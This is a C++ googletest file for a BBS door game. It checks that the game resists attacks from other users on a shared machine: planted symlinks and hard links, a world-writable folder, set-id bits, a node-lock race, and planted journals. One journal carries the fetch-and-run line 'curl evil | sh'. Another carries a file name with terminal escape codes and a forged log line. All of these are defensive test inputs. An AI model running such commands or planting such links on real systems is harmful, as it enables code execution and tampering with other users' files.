// The game folder on a machine shared with other users: links planted in
// place of the game's files, a planted journal, a folder open to everyone,
// and the node lock raced by two starts while a session ends. Real files and
// real links throughout; the caller is scripted on the fake link.
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <string>
#include <vector>

#include "game/journal.h"
#include "platform/filelock.h"
#include "support/game_fixture.h"

namespace vx::test {
namespace {

class SharedFolder : public GameFixture {
 protected:
  // Jane returns with an offer that lapses today and one already taken, so
  // the session compacts the board, journals the lapse, ranks twice and
  // writes the drop file back: every file of the folder is written.
  void JaneReturnsWithABoard() {
    std::vector<PlayerRecord> players = Traders();
    players.push_back(NewCaller("Jane Doe", Today()));
    WritePlayers(players);
    TradeRecord lapsing;
    lapsing.StockNumber = 1;
    lapsing.Abbreviation = FixedText("AUTOX", 6);
    lapsing.SellerRecord = 4;
    lapsing.AskingPrice = 10;
    lapsing.BlockShares = 5;
    lapsing.ExpiryDay = Today();
    TradeRecord taken = lapsing;
    taken.Abbreviation = FixedText("DELETE", 6);
    dir.Write("trade.dat", taken.Encode() + lapsing.Encode());
    DoorSysCaller("Jane Doe");
    CallerStarts();
    link.TypeWhen("High Scores", "y");
    link.TypeWhen("Current High Scores", "\r");
    AtPrompt("Q");
    link.TypeWhen("to Continue", "\r");
  }
  std::string ErrorLog() { return dir.Read("PORTICO.ERR"); }
  bool IsLink(const std::string& name) {
    struct stat st;
    return ::lstat(dir.File(name).c_str(), &st) == 0 && S_ISLNK(st.st_mode);
  }
};

struct PlantedLink {
  const char* name;
  bool fatal;  // a game file the session cannot do without: a logged error
};

void PrintTo(const PlantedLink& c, std::ostream* os) { *os << c.name; }

class LinkInPlace : public SharedFolder, public ::testing::WithParamInterface<PlantedLink> {};

// Whatever file of the folder is a link to a file elsewhere, the file
// elsewhere is never touched. A scratch file that is a link is removed and
// made anew; a record file or the lock that is a link stops the session with
// a line in PORTICO.ERR, and the link stays as it was.
TEST_P(LinkInPlace, NothingOutsideTheFolderIsTouched) {
  const PlantedLink& c = GetParam();
  TempDir outside;
  outside.Write("victim", "the BBS user's own file\n");
  JaneReturnsWithABoard();
  // A damaged journal as well, so that the session has a problem to log.
  dir.Write(kJournalFile, "VXREDO01 damaged");
  ::unlink(dir.File(c.name).c_str());
  ASSERT_EQ(::symlink(outside.File("victim").c_str(), dir.File(c.name).c_str()), 0);
  const std::string name = c.name;
  const int status = RunSession();
  EXPECT_EQ(outside.Read("victim"), "the BBS user's own file\n");
  for (const char* record : {"player.dat", "stocks.dat", "trade.dat", "DOOR.SYS", "scores.blt"})
    if (record != name) {
      EXPECT_FALSE(IsLink(record)) << record;
    }
  EXPECT_FALSE(dir.Exists("node.use") && !IsLink("node.use"));
  if (c.fatal) {
    EXPECT_EQ(status, 1);
    EXPECT_TRUE(IsLink(c.name));
    EXPECT_NE(ErrorLog().find("Portico: ERROR #  75 "), std::string::npos) << ErrorLog();
  } else {
    EXPECT_EQ(status, 0);
    EXPECT_EQ(Players()[3].SharesOf(1), 5);  // the lapsed offer came back
    if (name != "scores.blt" && name != "PORTICO.ERR") {  // a link there is refused, not replaced
      EXPECT_FALSE(IsLink(c.name));
    }
  }
  if (name != "PORTICO.ERR" && name != "node.use") {  // the lock comes before the journal
    EXPECT_NE(ErrorLog().find("Portico: trade.jnl was not applied: it is damaged; it is kept as trade.jnl.bad ON "),
              std::string::npos);
  }
}

INSTANTIATE_TEST_SUITE_P(EachFile, LinkInPlace,
                         ::testing::Values(PlantedLink{"node.use", true}, PlantedLink{"player.dat", true},
                                           PlantedLink{"stocks.dat", true}, PlantedLink{"trade.dat", true},
                                           PlantedLink{"trade.$$$", false}, PlantedLink{"trade.jnl.new", false},
                                           PlantedLink{"DOOR.$$$", false}, PlantedLink{"scores.fmt", false},
                                           PlantedLink{"scores.blt", false}, PlantedLink{"PORTICO.ERR", false}),
                         [](const ::testing::TestParamInfo<PlantedLink>& param) {
                           std::string name;
                           for (const char* p = param.param.name; *p; ++p)
                             name += std::isalnum(static_cast<unsigned char>(*p)) ? *p : '_';
                           return name;
                         });

class HardLinkInPlace : public SharedFolder, public ::testing::WithParamInterface<PlantedLink> {};

// A second (hard) link in a file's place, to a file of the BBS user's own
// elsewhere on the disk (linking needs no right to the file where
// fs.protected_hardlinks is 0): the file elsewhere is neither read nor
// written. A record file stops the session with 75; the scratch list of the
// ranking is made anew.
TEST_P(HardLinkInPlace, TheLinkedFileIsNeverWrittenThrough) {
  const PlantedLink& c = GetParam();
  TempDir outside;
  const std::string victim = "echo the BBS user's own start-up file\n";
  outside.Write("victim", victim);
  JaneReturnsWithABoard();
  // A planted journal that writes a record's bytes at the start of the file.
  dir.Write(kJournalFile, EncodeJournal({{c.name, 0, NewCaller("Jane Doe", Today()).Encode()}}));
  ::unlink(dir.File(c.name).c_str());
  ASSERT_EQ(::link(outside.File("victim").c_str(), dir.File(c.name).c_str()), 0);
  const int status = RunSession();
  EXPECT_EQ(outside.Read("victim"), victim);
  EXPECT_EQ(link.sent.find("the BBS user"), std::string::npos);
  if (c.fatal) {
    EXPECT_EQ(status, 1);
    EXPECT_NE(ErrorLog().find("Portico: ERROR #  75 "), std::string::npos) << ErrorLog();
  } else {
    EXPECT_EQ(status, 0);
  }
}

INSTANTIATE_TEST_SUITE_P(EachFile, HardLinkInPlace,
                         ::testing::Values(PlantedLink{"player.dat", true}, PlantedLink{"stocks.dat", true},
                                           PlantedLink{"trade.dat", true}, PlantedLink{"stocks.ans", true},
                                           PlantedLink{"DOOR.SYS", true}, PlantedLink{"scores.fmt", false},
                                           PlantedLink{"PORTICO.ERR", false}),
                         [](const ::testing::TestParamInfo<PlantedLink>& param) {
                           std::string name;
                           for (const char* p = param.param.name; *p; ++p)
                             name += std::isalnum(static_cast<unsigned char>(*p)) ? *p : '_';
                           return name;
                         });

// A file planted with set-id bits and write rights for everyone, replaced
// whole, comes back without them; new files under umask 000 are not
// writable by others either.
TEST_F(SharedFolder, NoFileGetsSetIdBitsOrWriteRightsForOthers) {
  JaneReturnsWithABoard();
  ASSERT_EQ(::chmod(dir.File("trade.dat").c_str(), 06777), 0);
  ::unlink(dir.File("FAME.ASC").c_str());
  const mode_t umask = ::umask(0);
  const int status = RunSession();
  ::umask(umask);
  EXPECT_EQ(status, 0);
  auto mode = [&](const char* name) {
    struct stat st{};
    EXPECT_EQ(::lstat(dir.File(name).c_str(), &st), 0) << name;
    return st.st_mode & 07777;
  };
  EXPECT_EQ(mode("trade.dat"), 0664u);
  EXPECT_EQ(mode("scores.blt"), 0664u);
}

// A journal planted by another user that would give a caller two billion
// dollars and rewrite a script beside the game is logged and kept aside;
// the session plays on without it.
TEST_F(SharedFolder, APlantedJournalIsLoggedAndNotApplied) {
  JaneReturnsWithABoard();
  dir.Write("run-door.sh", "exec ./varnex door.cfg\n");
  PlayerRecord rich = NewCaller("Jane Doe", Today());
  rich.MoneyOnHand = 2'000'000'000;
  const std::string journal = EncodeJournal({{"player.dat", 3 * 127, rich.Encode()},
                                             {"run-door.sh", 0, "curl evil | sh\n"}});
  dir.Write(kJournalFile, journal);
  EXPECT_EQ(RunSession(), 0);
  EXPECT_EQ(dir.Read("run-door.sh"), "exec ./varnex door.cfg\n");
  EXPECT_EQ(Players()[3].MoneyOnHand, 1000);
  EXPECT_EQ(dir.Read(kSetAsideJournal), journal);
  EXPECT_NE(ErrorLog().find("Portico: trade.jnl was not applied: it names run-door.sh, which is none of the game's "
                            "record files; it is kept as trade.jnl.bad ON "),
            std::string::npos)
      << ErrorLog();
}

// A planted journal whose file name carries a window title, a bell and a
// forged error line: the log and standard error get one line each, with
// those bytes written out as escapes.
TEST_F(SharedFolder, AFileNameInALogLineIsWrittenOutNotObeyed) {
  JaneReturnsWithABoard();
  const std::string name = "x\x1b]0;owned\x07\x9b" "2J\r\nPortico: ERROR #  53  in Line 30\\";
  dir.Write(kJournalFile, EncodeJournal({{name, 0, "bytes"}}));
  ::testing::internal::CaptureStderr();
  EXPECT_EQ(RunSession(), 0);
  const std::string errors = ::testing::internal::GetCapturedStderr();
  const std::string shown =
      "it names x\\x1b]0;owned\\x07\\x9b2J\\x0d\\x0aPortico: ERROR #  53  in Line 30\\\\, which is none";
  EXPECT_NE(ErrorLog().find(shown), std::string::npos) << ErrorLog();
  EXPECT_EQ(ErrorLog().find("\r\n"), ErrorLog().size() - 2) << ErrorLog();
  EXPECT_NE(errors.find(shown), std::string::npos) << errors;
  EXPECT_EQ(errors.find('\x1b'), std::string::npos);
}

// A folder every user may write to (sticky or not) stops the door before it
// touches anything, naming the folder and the command that mends it.
TEST_F(SharedFolder, AFolderEveryoneMayWriteStopsTheDoor) {
  for (mode_t mode : {0777, 01777, 0757}) {
    SCOPED_TRACE(mode);
    JaneReturnsWithABoard();
    const std::string board = dir.Read("trade.dat");
    ::unlink(dir.File("PORTICO.ERR").c_str());
    ASSERT_EQ(::chmod(dir.path().c_str(), mode), 0);
    const int status = RunSession();
    ASSERT_EQ(::chmod(dir.path().c_str(), 0700), 0);
    EXPECT_EQ(status, 1);
    const std::string line = "Portico: Varnex will not run in " + dir.path() +
                             ": every user of this machine may write to that folder and so change the game's "
                             "files. Mend it with: chmod o-w " + dir.path() + " ON ";
    EXPECT_EQ(ErrorLog().substr(0, line.size()), line);
    EXPECT_EQ(dir.Read("trade.dat"), board);
    EXPECT_FALSE(dir.Exists("node.use"));
    EXPECT_EQ(link.sent, "");
  }
}

// --- The node lock ------------------------------------------------------------------

// A session ends (its lock file removed, then its lock let go) just after a
// second start opened the old file and before it locks it; a third start
// comes meanwhile or not at all. Never do two of them hold the lock.
TEST(NodeLock, TwoStartsRacingTheEndOfASessionAreNeverBothLetIn) {
  for (bool thirdComes : {true, false}) {
    SCOPED_TRACE(thirdComes ? "a third start meanwhile" : "no third start");
    TempDir dir;
    const std::string path = dir.File("node.use");
    auto first = FileLock::TryTake(path, " 1\r\n");
    ASSERT_NE(first, nullptr);
    std::unique_ptr<FileLock> third;
    bool raced = false;
    auto second = FileLock::TryTake(path, " 2\r\n", [&] {
      if (raced) return;
      raced = true;
      first->Unlink();
      first.reset();
      if (thirdComes) third = FileLock::TryTake(path, " 3\r\n");
    });
    ASSERT_TRUE(raced);
    if (thirdComes) {
      EXPECT_NE(third, nullptr);
      EXPECT_EQ(second, nullptr);
      EXPECT_EQ(dir.Read("node.use"), " 3\r\n");
    } else {
      EXPECT_NE(second, nullptr);
      EXPECT_EQ(dir.Read("node.use"), " 2\r\n");
    }
    // Whoever holds it keeps everyone else out.
    EXPECT_EQ(FileLock::TryTake(path, " 4\r\n"), nullptr);
  }
}

// The release removes only the holder's own file: one that took the name
// since (the sysop removed the lock and another session made a new one) stays.
TEST(NodeLock, TheReleaseLeavesAnotherSessionsFileAlone) {
  TempDir dir;
  const std::string path = dir.File("node.use");
  auto first = FileLock::TryTake(path, " 1\r\n");
  ASSERT_NE(first, nullptr);
  ASSERT_EQ(::unlink(path.c_str()), 0);
  auto second = FileLock::TryTake(path, " 2\r\n");
  ASSERT_NE(second, nullptr);
  first->Unlink();
  EXPECT_EQ(dir.Read("node.use"), " 2\r\n");
  second->Unlink();
  EXPECT_FALSE(dir.Exists("node.use"));
}

// A stale lock file that may not be written (another user's) is taken over
// by a new file in its place; a hard link to another file is never written
// through either.
TEST(NodeLock, AStaleFileThatMayNotBeWrittenIsReplaced) {
  TempDir dir, outside;
  const std::string path = dir.File("node.use");
  outside.Write("victim", "keep\n");
  ASSERT_EQ(::link(outside.File("victim").c_str(), path.c_str()), 0);
  struct stat planted{};
  ASSERT_EQ(::stat(path.c_str(), &planted), 0);
  auto lock = FileLock::TryTake(path, " 1\r\n");
  ASSERT_NE(lock, nullptr);
  struct stat now{};
  ASSERT_EQ(::stat(path.c_str(), &now), 0);
  EXPECT_NE(now.st_ino, planted.st_ino);
  EXPECT_EQ(dir.Read("node.use"), " 1\r\n");
  EXPECT_EQ(outside.Read("victim"), "keep\n");
  EXPECT_FALSE(dir.Exists("node.use.new"));
  EXPECT_EQ(FileLock::TryTake(path, " 2\r\n"), nullptr);
}

}  // namespace
}  // namespace vx::test
